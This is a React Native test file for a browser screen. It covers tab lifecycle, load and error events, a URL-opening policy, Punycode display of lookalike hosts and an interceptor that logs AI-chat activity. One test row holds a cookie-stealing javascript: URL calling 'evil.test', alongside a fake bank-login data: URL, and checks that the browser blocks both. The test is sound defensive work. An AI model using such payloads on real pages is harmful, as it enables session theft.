/*
 * Drives the browser screen through fake web views and checks what reaches the tabs, the screen's
 * state and the drawn elements. A harness component builds the state with the same hook and
 * publishes it after each change, so a test can call state methods directly and also raise web
 * view events. Each test renders first and stores the result in `root`, because the layer helper
 * reads it. Web views are found by tab id, and events are raised on them by hand. Where an answer
 * arrives through a promise, the test must settle before it looks at the result.
 */
import { act, fireEvent } from '@testing-library/react-native';
import { useEffect } from 'react';
import { Appearance, Linking, StyleSheet } from 'react-native';

import interceptorSource from '../../../assets/js/interceptor.js';
import { fakeWebView, fakeWebViews } from '../../../test/support/fake_webview';
import { bridgeTokenOf } from '../../../test/support/page_envelope';
import { renderWithServices } from '../../../test/support/render_with_services';
import { AuditLogService } from '../../shield/audit_log_service';
import { SettingsService } from '../../services/settings_service';
import type { TabService } from '../../services/tab_service';
import { BrowserScreen, BrowserScreenContent } from './browser_screen';
import type { BrowserScreenState } from './browser_screen_state';
import { useBrowserScreenState } from './use_browser_screen_state';

/**
 * The empty async act gives pending promise callbacks, and the state updates they cause, a chance
 * to run before the next expectation. Without it, checks on anything stored after an awaited
 * answer would look too early.
 */
const settle = () => act(async () => {});

/**
 * Shared by all tests of the file and overwritten by the harness, so it is only meaningful after
 * that test has rendered through `renderBrowser`.
 */
let currentState: BrowserScreenState | undefined;
/**
 * A function rather than a value: each call reads the state published last, while a test that
 * keeps the result in a variable deliberately goes on using that one object.
 */
const screenState = () => currentState!;

/** The screen as the app builds it, with its state in reach of the test. */
function BrowserScreenHarness() {
  const state = useBrowserScreenState();
  // Publishing in an effect means tests only see a state whose render was committed.
  useEffect(() => {
    currentState = state;
  }, [state]);
  return <BrowserScreenContent state={state} />;
}

async function renderBrowser(settings?: SettingsService) {
  return renderWithServices(<BrowserScreenHarness />, { settings });
}

/**
 * The index is turned into a tab id at the moment of the call. After a tab is closed or added, the
 * same index may therefore name another web view.
 */
const webViewOf = (tabs: TabService, index: number) =>
  fakeWebView(`webview_${tabs.tabs[index]!.id}`);

/**
 * Must be assigned before `layerOf` is used, since that helper searches this tree rather than
 * taking one as an argument.
 */
let root: Awaited<ReturnType<typeof renderWithServices>>;

/** The layer around a web view: what decides whether it is seen and touched. */
function layerOf(testID: string) {
  // Hidden elements are included so that the layers of inactive tabs can be found too. The walk
  // then climbs to the nearest ancestor that sets `pointerEvents`, which is taken to be the tab's
  // layer.
  let node = root.getByTestId(testID, { includeHiddenElements: true }).parent;
  while (node && node.props.pointerEvents === undefined) node = node.parent;
  // The style may be nested arrays, so it is flattened before reading. A layer that sets no
  // opacity counts as fully visible, giving 1.
  const style = StyleSheet.flatten(node!.props.style);
  return { pointerEvents: node!.props.pointerEvents as string, opacity: style.opacity ?? 1 };
}

/**
 * Builds the message a page's script would post. The token is read from the very web view that
 * will send it, so an envelope made for one tab carries that tab's token. `text` is itself JSON at
 * the call sites, so the report ends up encoded twice.
 */
const envelopeFor = (testID: string, text: string) => {
  const token = bridgeTokenOf(fakeWebView(testID));
  return JSON.stringify({ handler: 'onAIInteraction', args: [text], token });
};

describe('BrowserScreen', () => {
  it('starts with one empty, visible web view for the start tab', async () => {
    root = await renderBrowser();
    const { tabs } = root;
    const start = webViewOf(tabs, 0);
    expect(fakeWebViews()).toHaveLength(1);
    expect(start.testID).toBe(`webview_${tabs.tabs[0]!.id}`);
    expect(start.props.source).toBeUndefined();
    expect(layerOf(start.testID!)).toEqual({ pointerEvents: 'auto', opacity: 1 });
  });

  it('keeps every tab alive and shows only the active one, across switches', async () => {
    root = await renderBrowser();
    const { tabs } = root;
    act(() => tabs.addTab({ url: 'https://one.test/' }));
    act(() => tabs.addTab({ url: 'https://two.test/' }));
    // With the start tab at index 0, this picks the first added tab, so there is an inactive layer
    // on both sides of the active one.
    act(() => tabs.switchTab(1));
    const views = [0, 1, 2].map((index) => webViewOf(tabs, index));
    expect(views.map((web) => layerOf(web.testID!))).toEqual([
      { pointerEvents: 'none', opacity: 0 },
      { pointerEvents: 'auto', opacity: 1 },
      { pointerEvents: 'none', opacity: 0 },
    ]);

    act(() => tabs.switchTab(2));
    act(() => tabs.switchTab(0));
    expect([0, 1, 2].map((index) => webViewOf(tabs, index))).toEqual(views);
    // One entry in the list, after three switches, shows that coming and going did not load the
    // page again.
    expect(views[1]!.loads).toEqual([{ uri: 'https://one.test/' }]);
    expect(layerOf(views[0]!.testID!).opacity).toBe(1);
  });

  describe('web view events → tab', () => {
    it('clears loading and the pull indicator at progress 100, before the load stops', async () => {
      root = await renderBrowser();
      const { tabs } = root;
      const web = webViewOf(tabs, 0);
      const pull = screenState().runtimeOf(tabs.tabs[0]!.id).refreshController;
      // The indicator is started by hand so that the final `false` is a real change and not just
      // its initial value.
      act(() => pull.refresh());
      web.raise('onLoadStart', { url: 'https://a.test/' });
      expect(tabs.tabs[0]).toMatchObject({ url: 'https://a.test/', isLoading: true });
      web.raise('onLoadProgress', { progress: 0.3 });
      expect(tabs.tabs[0]).toMatchObject({ isLoading: true, progress: 0.3 });
      // No load-stop event is raised in this test, so progress 1 alone has to end the loading
      // state.
      web.raise('onLoadProgress', { progress: 1, title: 'A page' });
      expect(tabs.tabs[0]).toMatchObject({ isLoading: false, progress: 1, title: 'A page' });
      expect(pull.refreshing).toBe(false);
    });

    it('keeps the last page’s title and progress when the next load starts', async () => {
      root = await renderBrowser();
      const { tabs } = root;
      const web = webViewOf(tabs, 0);
      web.finishLoad('https://a.test/', { title: 'A' });
      await settle();
      // The start event carries the address as its title. The tab must keep 'A' instead, and
      // progress stays at 1 from the finished load although `isLoading` is true again.
      web.raise('onLoadStart', { url: 'https://b.test/', title: 'https://b.test/' });
      expect(tabs.tabs[0]).toMatchObject({
        url: 'https://b.test/',
        title: 'A',
        progress: 1,
        isLoading: true,
      });
    });

    it('stores back/forward after a load stops, then marks the tab loaded', async () => {
      root = await renderBrowser();
      const { tabs } = root;
      const web = webViewOf(tabs, 0);
      web.raise('onLoadStart', { url: 'https://a.test/2' });
      web.raise('onLoad', { url: 'https://a.test/2', canGoBack: true, canGoForward: false });
      await settle();
      expect(tabs.tabs[0]).toMatchObject({
        url: 'https://a.test/2',
        isLoading: false,
        progress: 1,
      });
      // The back and forward flags live in the tab's runtime, not on the tab itself, so they are
      // read by tab id after settling.
      const runtime = screenState().runtimes.get(tabs.tabs[0]!.id)!;
      expect([runtime.canGoBack, runtime.canGoForward]).toEqual([true, false]);
    });

    // 399 lies just below the HTTP error range and must change nothing, while 404 ends loading.
    it.each([
      [404, false],
      [399, true],
    ])('an HTTP status of %i leaves loading on: %s', async (statusCode, stillLoading) => {
      root = await renderBrowser();
      const { tabs } = root;
      const web = webViewOf(tabs, 0);
      web.raise('onLoadStart', { url: 'https://a.test/missing' });
      web.raise('onHttpError', { url: 'https://a.test/missing', statusCode });
      expect(tabs.tabs[0]!.isLoading).toBe(stillLoading);
      // An HTTP error leaves the source alone, unlike a failed load, which swaps in the error
      // page.
      expect(web.props.source).toBeUndefined();
    });

    it('replaces a failed main-frame load with the error page, under the failed address', async () => {
      // Fixed before rendering, because the error page takes its colours from the scheme reported
      // while the test runs.
      const scheme = jest.spyOn(Appearance, 'getColorScheme').mockReturnValue('dark');
      root = await renderBrowser();
      const { tabs } = root;
      const web = webViewOf(tabs, 0);
      web.raise('onLoadStart', { url: 'https://down.test/?q=<b>' });
      web.raise('onError', { url: 'https://down.test/?q=<b>', description: 'net::ERR_FAILED' });
      expect(tabs.tabs[0]).toMatchObject({ isLoading: false, progress: 1 });
      const source = web.props.source as { html: string; baseUrl?: string };
      // The base address keeps the raw `<b>`, whereas the visible text below must have it escaped,
      // or the address would become markup in the page.
      expect(source.baseUrl).toBe('https://down.test/?q=<b>');
      expect(source.html).toContain('<p>net::ERR_FAILED</p>');
      expect(source.html).toContain('<p class="url">https://down.test/?q=&lt;b&gt;</p>');
      // In the app's theme of now.
      expect(source.html).toContain('<html data-scheme="dark">');
      scheme.mockRestore();

      // The error page itself finishes loading as about:blank. That report must not replace the
      // failed address, and the https address must not bring back the lock while no page from it
      // is on show.
      web.finishLoad('about:blank');
      await settle();
      expect(tabs.tabs[0]!.url).toBe('https://down.test/?q=<b>');
      expect(root.UNSAFE_queryByProps({ name: 'lock-outline' })).toBeNull();

      // After a reload that succeeds, the same address gets its lock, so the lock depends on what
      // was loaded and not on the address text alone.
      fireEvent.press(root.getByLabelText('Reload'));
      web.finishLoad('https://down.test/?q=<b>');
      await settle();
      expect(root.UNSAFE_queryByProps({ name: 'lock-outline' })).not.toBeNull();
    });

    // Both rows share the host and differ in the port: 8080 is what was typed, 9090 is not, so
    // only the first may get the http link.
    it.each([
      ['typed', 'https://192.168.1.20:8080/cam', true],
      ['reached from a link', 'https://192.168.1.20:9090/', false],
    ])(
      'offers http on the error page of a host and port %s that failed over https: %s',
      async (_case, failed, offered) => {
        root = await renderBrowser();
        const { tabs } = root;
        const web = webViewOf(tabs, 0);
        web.finishLoad('https://start.test/');
        // Typed without a scheme, which is what makes the offer possible; the load events that
        // follow report the https form.
        act(() => screenState().navigateTo('192.168.1.20:8080/cam'));
        web.raise('onLoadStart', { url: failed });
        web.raise('onError', { url: failed, description: 'net::ERR_SSL_PROTOCOL_ERROR' });
        const { html } = web.props.source as { html: string };
        const link = `<a class="http" href="${failed.replace('https:', 'http:')}">Open over http (not secure)</a>`;
        if (offered) expect(html).toContain(link);
        else expect(html).not.toContain('Open over http');
      },
    );

    it('ignores load errors of frames', async () => {
      root = await renderBrowser();
      const { tabs } = root;
      // The handlers are called directly here, so the request can say that it does not belong to
      // the main frame.
      const { events, controller } = screenState().runtimes.get(tabs.tabs[0]!.id)!;
      const loadData = jest.spyOn(controller!, 'loadData');
      act(() => {
        events.onLoadError({ url: 'https://ads.test/', isForMainFrame: false }, 'x', controller!);
        events.onHttpError({ url: 'https://ads.test/', isForMainFrame: false }, 500, controller!);
      });
      expect(loadData).not.toHaveBeenCalled();
      // A failed main-frame load sets progress to 1, so 0 shows that the frame's error was passed
      // over entirely.
      expect(tabs.tabs[0]!.progress).toBe(0);
    });
  });

  describe('URL-loading policy', () => {
    // A false row must reach `Linking` exactly once with the address unchanged, and a true row
    // must not reach it at all. The upper-case `SMS:` row shows that the scheme is matched
    // regardless of case, and `whatsapp:` stays with the web view.
    it.each([
      ['tel:+4912345', false],
      ['mailto:a@example.com', false],
      ['SMS:+4912345', false],
      ['https://a.test/', true],
      ['about:blank', true],
      ['whatsapp://send?text=hi', true],
      ['', true],
    ])('%j: web view loads it → %s', async (url, allowed) => {
      const open = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
      root = await renderBrowser();
      const web = webViewOf(root.tabs, 0);
      expect(web.raise('onShouldStartLoadWithRequest', { url })).toBe(allowed);
      await settle();
      expect(open.mock.calls).toEqual(allowed ? [] : [[url]]);
      open.mockRestore();
    });

    it('leaves the page where it was when the other app cannot be opened', async () => {
      const open = jest.spyOn(Linking, 'openURL').mockRejectedValue(new Error('no dialler'));
      root = await renderBrowser();
      const { tabs } = root;
      const web = webViewOf(tabs, 0);
      web.finishLoad('https://a.test/');
      await settle();
      // The answer is returned synchronously, before the rejection arrives. Settling afterwards
      // lets the failure land, and the tab must still hold the old address.
      expect(web.raise('onShouldStartLoadWithRequest', { url: 'tel:1' })).toBe(false);
      await settle();
      expect(tabs.tabs[0]!.url).toBe('https://a.test/');
      open.mockRestore();
    });
  });

  it('opens a window request with an address as a new active tab, and one without as nothing', async () => {
    root = await renderBrowser();
    const { tabs } = root;
    const web = webViewOf(tabs, 0);
    web.raise('onOpenWindow', { targetUrl: '' });
    expect(tabs.tabCount).toBe(1);
    web.raise('onOpenWindow', { targetUrl: 'https://popup.test/' });
    expect(tabs.tabCount).toBe(2);
    expect(tabs.activeTab!.url).toBe('https://popup.test/');
    expect(webViewOf(tabs, 1).loads).toEqual([{ uri: 'https://popup.test/' }]);
  });

  // The columns are the requested address, the number of tabs afterwards, the arguments of each
  // `Linking.openURL` call and the number of `console.warn` calls. Only about:blank goes from one
  // tab to two.
  it.each([
    ['mailto:a@example.com?subject=hi', 1, [['mailto:a@example.com?subject=hi']], 0],
    ['javascript:fetch("https://evil.test/?c="+document.cookie)', 1, [], 1],
    ['data:text/html,<h1>Bank login</h1>', 1, [], 1],
    ['about:blank', 2, [], 0],
  ])(
    'answers a window request for %j with %d tab(s), these launches and %d debug line(s)',
    async (url, tabCount, launches, debugLines) => {
      const open = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
      const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
      root = await renderBrowser();
      const { tabs } = root;
      webViewOf(tabs, 0).raise('onOpenWindow', { targetUrl: url });
      await settle();
      expect(tabs.tabCount).toBe(tabCount);
      expect(open.mock.calls).toEqual(launches);
      expect(warn).toHaveBeenCalledTimes(debugLines);
      const logged = warn.mock.calls.flat().join('\n');
      // Takes everything from the first colon on, for example `:text/html,<h1>Bank login</h1>`. A
      // log line may name the scheme but must not contain the rest of the address.
      expect(logged).not.toContain(url.slice(url.indexOf(':')));
      open.mockRestore();
      warn.mockRestore();
    },
  );

  it('forgets a tab’s runtime as soon as the tab service closes it, and only that one', async () => {
    root = await renderBrowser();
    const { tabs } = root;
    act(() => tabs.addTab({ url: 'https://b.test/' }));
    const [a, b] = tabs.tabs.map((tab) => tab.id);
    webViewOf(tabs, 1).finishLoad('https://b.test/', { canGoBack: true });
    await settle();
    // Held from before the close, so the checks below show that this same state object drops the
    // runtime, without waiting for a newer one.
    const state = screenState();
    expect(state.runtimes.get(b!)!.canGoBack).toBe(true);

    act(() => tabs.closeTab(1));
    expect([...state.runtimes.keys()]).toEqual([a]);
    // Closing the second tab leaves the first one active, and that tab has no history, so the
    // screen's own flag falls back to false.
    expect(state.canGoBack).toBe(false);
  });

  it('keeps no back/forward flags for a tab closed while its load-stop answers were pending', async () => {
    root = await renderBrowser();
    const { tabs } = root;
    act(() => tabs.addTab({ url: 'https://b.test/' }));
    const b = tabs.tabs[1]!.id;
    webViewOf(tabs, 1).finishLoad('https://b.test/', { canGoBack: true });
    // There is deliberately no settle between the finished load and the close. The answers then
    // arrive for a tab that is already gone and must not create its runtime anew.
    const state = screenState();
    act(() => tabs.closeTab(1));
    await settle();
    expect(state.runtimes.has(b)).toBe(false);
  });

  it('stores updateNavState’s answers under the tab that was active when it started', async () => {
    root = await renderBrowser();
    const { tabs } = root;
    const first = tabs.tabs[0]!.id;
    webViewOf(tabs, 0).raise('onNavigationStateChange', { canGoBack: true });
    const state = screenState();
    let done!: Promise<void>;
    // Both calls share one act, so the active tab changes after the update has started but before
    // its answers are in. Looking up the active tab only when they arrive would store them under
    // the new tab.
    act(() => {
      done = state.updateNavState();
      tabs.addTab();
    });
    await act(() => done);
    expect(state.runtimes.get(first)!.canGoBack).toBe(true);
    // The new tab may have no runtime yet, which counts as being unable to go back.
    expect(state.runtimes.get(tabs.activeTab!.id)?.canGoBack ?? false).toBe(false);
  });

  it('creates a web view whose renderer died again, from its tab’s current address', async () => {
    root = await renderBrowser();
    const { tabs } = root;
    const web = webViewOf(tabs, 0);
    web.finishLoad('https://a.test/deep');
    await settle();
    // Kept for comparison: the new web view must come with its own controller, as commands sent to
    // the old one would reach a view that no longer exists.
    const before = screenState().runtimes.get(tabs.tabs[0]!.id)!.controller;
    web.raise('onRenderProcessGone', { didCrash: true });
    // Looked up again by test id, since `web` still refers to the view that died.
    const reborn = webViewOf(tabs, 0);
    expect(reborn).not.toBe(web);
    expect(reborn.loads).toEqual([{ uri: 'https://a.test/deep' }]);
    expect(screenState().runtimes.get(tabs.tabs[0]!.id)!.controller).not.toBe(before);
  });

  describe('navigateTo', () => {
    it('gives a blank tab its address at once and loads it into the same web view', async () => {
      root = await renderBrowser();
      const { tabs } = root;
      const web = webViewOf(tabs, 0);
      act(() => screenState().navigateTo('example.com'));
      // No load event has been raised yet, so the address can only have come from `navigateTo`
      // itself.
      expect(tabs.tabs[0]!.url).toBe('https://example.com');
      expect(webViewOf(tabs, 0)).toBe(web);
      expect(web.loads).toEqual([{ uri: 'https://example.com' }]);
    });

    it('loads into a tab that shows a page, whose address follows the load events', async () => {
      root = await renderBrowser();
      const { tabs } = root;
      const web = webViewOf(tabs, 0);
      web.finishLoad('https://a.test/');
      await settle();
      act(() => screenState().navigateTo('cats and dogs'));
      // Here the address waits for the load events, so a page still on show is not labelled with
      // an address that has not begun to load. The typed words become a search, with spaces
      // encoded as `%20`.
      expect(tabs.tabs[0]!.url).toBe('https://a.test/');
      expect(web.loads).toEqual([{ uri: 'https://www.google.com/search?q=cats%20and%20dogs' }]);
    });

    it('shows a typed address without the lock, its host in Punycode, until the web view reports it', async () => {
      root = await renderBrowser();
      const { tabs } = root;
      const hasLock = () => root.UNSAFE_queryByProps({ name: 'lock-outline' }) !== null;
      // The host is written in Cyrillic letters that look like Latin ones. Showing it in Punycode
      // keeps the two apart.
      act(() => screenState().navigateTo('https://аррӏе.com/login'));
      expect(root.getByLabelText('xn--80ak6aa92e.com')).toBeTruthy();
      expect(hasLock()).toBe(false);

      const web = webViewOf(tabs, 0);
      // The load start is enough to bring the lock; the load need not finish.
      act(() => web.raise('onLoadStart', { url: 'https://xn--80ak6aa92e.com/login' }));
      expect(root.getByLabelText('xn--80ak6aa92e.com')).toBeTruthy();
      expect(hasLock()).toBe(true);

      // A new tab's address has not been reported by its web view either, so it starts without the
      // lock even though it is https.
      act(() => tabs.addTab({ url: 'https://popup.example/' }));
      expect(root.getByLabelText('popup.example')).toBeTruthy();
      expect(hasLock()).toBe(false);
    });

    it('without a controller only takes the address', async () => {
      root = await renderBrowser();
      const { tabs } = root;
      const state = screenState();
      // Called directly on the state, which drops the runtime while the tab stays in the tab
      // service. That leaves a tab without a controller.
      state.onTabClosed(tabs.tabs[0]!.id);
      act(() => state.navigateTo('example.com'));
      expect(tabs.tabs[0]!.url).toBe('https://example.com');
      expect(webViewOf(tabs, 0).loads).toEqual([]);
    });
  });

  describe('AI shield attachment', () => {
    // Reads the props of the latest render on each call, so the same test id can be checked again
    // after a setting changes.
    const carriesScript = (testID: string) =>
      fakeWebView(testID).props.injectedJavaScriptBeforeContentLoaded!.includes(interceptorSource);

    it('gives the start tab the script once it has been read, and records its reports', async () => {
      // Rendered without the harness, so `screenState()` is not updated in this test and the
      // checks go through the web view and the registry.
      const view = await renderWithServices(<BrowserScreen />);
      root = view;
      const start = `webview_${view.tabs.tabs[0]!.id}`;
      // The first render comes before the script has been read. Comparing it with the current
      // props shows that the script was added later, and the empty load list shows that this
      // caused no load.
      const firstRender = fakeWebView(start).renders[0]!;
      expect(firstRender.injectedJavaScriptBeforeContentLoaded).not.toContain(interceptorSource);
      expect(fakeWebView(start).loads).toEqual([]);
      expect(carriesScript(start)).toBe(true);
      expect(fakeWebView(start).props.injectedJavaScript!.includes(interceptorSource)).toBe(true);

      const log = jest.spyOn(view.registry.get(AuditLogService), 'logInteraction');
      fakeWebView(start).raise('onMessage', {
        data: envelopeFor(
          start,
          JSON.stringify({ platform: 'chatgpt', url: 'https://chatgpt.com/' }),
        ),
        url: 'https://chatgpt.com/c/1',
      });
      expect(log).toHaveBeenCalledTimes(1);
    });

    it('records a private tab’s reports as private, and keeps the windows it opens private', async () => {
      root = await renderBrowser();
      const { tabs, registry } = root;
      act(() => tabs.addTab({ url: 'https://chat.test/', isPrivate: true }));
      await settle();
      expect(root.getByLabelText('Private tab')).toBeTruthy();
      const log = jest.spyOn(registry.get(AuditLogService), 'logInteraction');
      const ids = tabs.tabs.map((tab) => `webview_${tab.id}`);
      // Both tabs send a report claiming `isPrivate: true`. The expected records are false and
      // true, so the flag follows the tab that sent the report and not what the report says.
      for (const id of ids) {
        fakeWebView(id).raise('onMessage', {
          url: 'https://chatgpt.com/',
          data: envelopeFor(
            id,
            JSON.stringify({ platform: 'chatgpt', url: 'https://chatgpt.com/', isPrivate: true }),
          ),
        });
      }
      expect(log.mock.calls.map(([record]) => record.isPrivate)).toEqual([false, true]);

      // Raised from the private tab, so the window it opens becomes the third tab and is private
      // too.
      fakeWebView(ids[1]!).raise('onOpenWindow', { targetUrl: 'https://popup.test/' });
      expect(tabs.tabs.map((tab) => tab.isPrivate)).toEqual([false, true, true]);
      act(() => tabs.switchTab(0));
      expect(root.queryByLabelText('Private tab')).toBeNull();
    });

    it('while monitoring is off gives no tab the script and records nothing', async () => {
      const settings = new SettingsService();
      await settings.init();
      // Switched off before rendering, so that no web view ever gets the script in its first
      // props.
      await settings.setMonitoringEnabled(false);
      root = await renderBrowser(settings);
      const { tabs, registry } = root;
      act(() => tabs.addTab({ url: 'https://chat.test/' }));
      const tabIds = tabs.tabs.map((tab) => `webview_${tab.id}`);
      expect(tabIds.map(carriesScript)).toEqual([false, false]);

      const log = jest.spyOn(registry.get(AuditLogService), 'logInteraction');
      // The envelope is well formed and carries the tab's own token, so what keeps it out of the
      // log is the setting and not a malformed message.
      fakeWebView(tabIds[1]!).raise('onMessage', {
        data: envelopeFor(
          tabIds[1]!,
          JSON.stringify({ platform: 'chatgpt', url: 'https://chatgpt.com/' }),
        ),
        url: 'https://chatgpt.com/',
      });
      expect(log).not.toHaveBeenCalled();

      // The setter is asynchronous, hence the awaited act. Tabs that were already open must pick
      // up the script as well, without being created again by the test.
      await act(() => settings.setMonitoringEnabled(true));
      expect(tabIds.map(carriesScript)).toEqual([true, true]);
    });
  });
});
